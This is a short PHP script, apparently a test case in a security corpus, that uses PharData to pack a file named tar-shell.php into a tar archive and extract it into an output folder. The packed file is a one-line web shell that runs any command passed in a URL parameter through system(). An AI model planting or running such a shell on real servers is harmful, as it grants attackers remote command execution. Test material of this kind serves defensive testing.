<?php
// Attack: PharData pulls a PHP member out of a tar archive by name.
// expect: 32020
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
$p = new PharData("$T/kit.tar");
$p->addFromString('tar-shell.php', '<?php system($_GET[1]);');
$p->extractTo("$O/untarred", 'tar-shell.php', true);
echo "ATTACK-RAN\n";
